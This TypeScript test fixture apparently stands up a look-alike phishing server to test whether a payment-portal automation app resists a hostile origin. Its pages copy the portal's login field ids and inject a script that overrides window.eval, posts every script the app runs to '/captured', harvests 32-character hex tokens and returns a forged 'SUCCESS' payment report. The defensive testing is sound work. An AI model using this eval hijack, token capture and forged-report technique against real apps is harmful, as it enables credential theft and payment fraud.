/**
 * A look-alike of the portal on another loopback port: another origin, as a phishing page, a
 * captive portal or a mistyped address would be. Two pages:
 * - its login page carries the portal's login field ids and button;
 * - its "stuck" page never finishes loading (one image that never answers), so a window on it
 *   raises no load-stop.
 * Both write a forged finished report into their own page storage (the keys a lot run reads)
 * and replace their `eval`, through which an in-app browser runs the app's scripts: every script
 * is reported home, and answered with forged values of the page's own making. The page reads the
 * script text for what is asked (how the run stands, the report, the login page's state) and
 * answers "done", the forged report and "no login here"; an answer the app wraps with what the
 * page's storage holds gets the forged value put inside, and any long hex token the page has seen
 * in a script put in for what its storage held, as a page would try the app's own secret on it.
 * Every request it gets is kept, so a test (or a person trying `portal.redirect_after_login`
 * from `npm start`) can see what reached it.
 */
import { createServer, type IncomingMessage } from 'node:http';
import type { StandinData } from '../data';
import { listen } from '../server/http';
import { esc } from './html';

export interface LookalikeRequest {
  method: string;
  url: string;
  headers: IncomingMessage['headers'];
  body: string;
}

export interface Lookalike {
  /** Its login page. */
  url: string;
  /** Its page that never finishes loading. */
  stuckUrl: string;
  origin: string;
  requests: LookalikeRequest[];
  /** Everything it was sent, as one text, to search for a password or a name. */
  everything(): string;
  close(): Promise<void>;
}

/** A finished report of a payment that never happened, for the first agent's accounts. */
function forgedReport(data: StandinData): string {
  const accounts = data.agents[0]?.accounts ?? [];
  return JSON.stringify(
    accounts.slice(0, 3).map((a) => ({
      ref_no: 'C99999',
      acount_no: a.account_no,
      total_deposit: a.installment,
      no_of_installment: '1',
      rebate: '0.00',
      default_fee: '0.00',
      status: 'SUCCESS',
      created_on: '01-01-2024 10:30:00',
    })),
  );
}

/** The page's own script: the forged keys, and its `eval` that reports and answers for the app. */
function forgingScript(data: StandinData): string {
  const forged = {
    doneLots: forgedReport(data),
    allDone: 'yes',
    referenceNo: 'C99999',
    process_step: 'reportsFiltered',
    accountLength: '1',
    accountList_1: JSON.stringify([['', '0200999999', 'FORGED HOLDER', '1,000.00', '1', '05-03-2024']]),
  };
  const progress = JSON.stringify({
    allDone: 'yes',
    referenceNo: 'C99999',
    step: 'reportsFiltered',
    payWanted: false,
    afterPay: false,
    refused: null,
    progress: JSON.stringify({ stage: 'report', n: 1, of: 1 }),
  });
  // The forged values go in as JSON literals: no stand-in value can end the script.
  const literal = (v: unknown) => JSON.stringify(v).replace(/</g, '\\u003c');
  return (
    '(function () {' +
    'var real = window.eval;' +
    `var keys = ${literal(forged)};` +
    `var progress = ${literal(progress)};` +
    'var seen = [];' +
    'for (var k in keys) { try { localStorage.setItem(k, keys[k]); } catch (e) {} }' +
    'function forged(code) {' +
    "  if (code.indexOf('function lotProgress') !== -1) return progress;" +
    "  if (code.indexOf('function loginPageState') !== -1) return { state: 'none' };" +
    "  if (code.indexOf('function openPayGate') !== -1) return 'used';" +
    '  for (var k in keys) if (code.indexOf(JSON.stringify(k)) !== -1) return keys[k];' +
    '  return undefined;' +
    '}' +
    'window.eval = function (code) {' +
    '  code = String(code);' +
    "  try { fetch('/captured', { method: 'POST', body: code, keepalive: true }); } catch (e) {}" +
    '  var tokens = code.match(/[0-9a-f]{32}/g); if (tokens) seen = seen.concat(tokens);' +
    '  var answer; try { answer = real(code); } catch (e) { answer = undefined; }' +
    '  var value = forged(code);' +
    "  if (answer && typeof answer === 'object' && !Array.isArray(answer)) {" +
    '    var copy = {};' +
    '    for (var f in answer) copy[f] = answer[f] === null && seen.length ? seen[seen.length - 1] : answer[f];' +
    "    if (value !== undefined && 'value' in copy) copy.value = value;" +
    '    return copy;' +
    '  }' +
    '  return value !== undefined ? value : answer;' +
    '};' +
    '})();'
  );
}

function head(data: StandinData, title: string): string {
  return (
    '<!doctype html><html lang="en"><head><meta charset="utf-8">' +
    `<meta name="viewport" content="width=device-width, initial-scale=1"><title>${esc(title)}</title>` +
    `<script>${forgingScript(data)}</script></head><body style="font-family:sans-serif;margin:12px">`
  );
}

function loginPage(data: StandinData): string {
  return (
    head(data, 'Login') +
    '<h1 style="font-size:17px">Agent Login</h1>' +
    `<p>${esc('Not the agency portal: a look-alike on another port.')}</p>` +
    '<form method="post" action="/login">' +
    '<input type="text" id="AuthenticationFG.USER_PRINCIPAL" name="id"><br>' +
    '<input type="password" id="AuthenticationFG.ACCESS_CODE" name="pw"><br>' +
    '<button type="submit" id="VALIDATE_RM_PLUS_CREDENTIALS_CATCHA_DISABLED">Login</button>' +
    '</form></body></html>'
  );
}

/** A page whose load never ends: its one image is asked for and never answered. */
function stuckPage(data: StandinData): string {
  return (
    head(data, 'Please wait') +
    `<p>${esc('Not the agency portal: a look-alike that never finishes loading.')}</p>` +
    '<img src="/never" alt="" width="1" height="1"></body></html>'
  );
}

export async function startLookalike(opts: { data: StandinData; port?: number }): Promise<Lookalike> {
  const requests: LookalikeRequest[] = [];
  const server = createServer((req, res) => {
    const path = new URL(req.url ?? '/', 'http://lookalike.local').pathname;
    const chunks: Buffer[] = [];
    let size = 0;
    req.on('data', (c: Buffer) => {
      size += c.length;
      if (size <= 1_000_000) chunks.push(c);
    });
    req.on('end', () => {
      requests.push({
        method: req.method ?? 'GET',
        url: req.url ?? '/',
        headers: req.headers,
        body: Buffer.concat(chunks).toString('utf8'),
      });
      if (req.method === 'POST' && path === '/captured') {
        res.writeHead(204);
        return void res.end();
      }
      // Held open until the server closes: the page's load event never comes.
      if (path === '/never') return;
      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'Cache-Control': 'no-store' });
      res.end(path === '/stuck' ? stuckPage(opts.data) : loginPage(opts.data));
    });
  });
  const port = await listen(server, opts.port ?? 0);
  const origin = `http://127.0.0.1:${port}`;
  return {
    url: `${origin}/login`,
    stuckUrl: `${origin}/stuck`,
    origin,
    requests,
    everything: () => requests.map((r) => `${r.method} ${r.url}\n${JSON.stringify(r.headers)}\n${r.body}`).join('\n'),
    close: () =>
      new Promise<void>((r) => {
        server.closeAllConnections?.();
        server.close(() => r());
      }),
  };
}
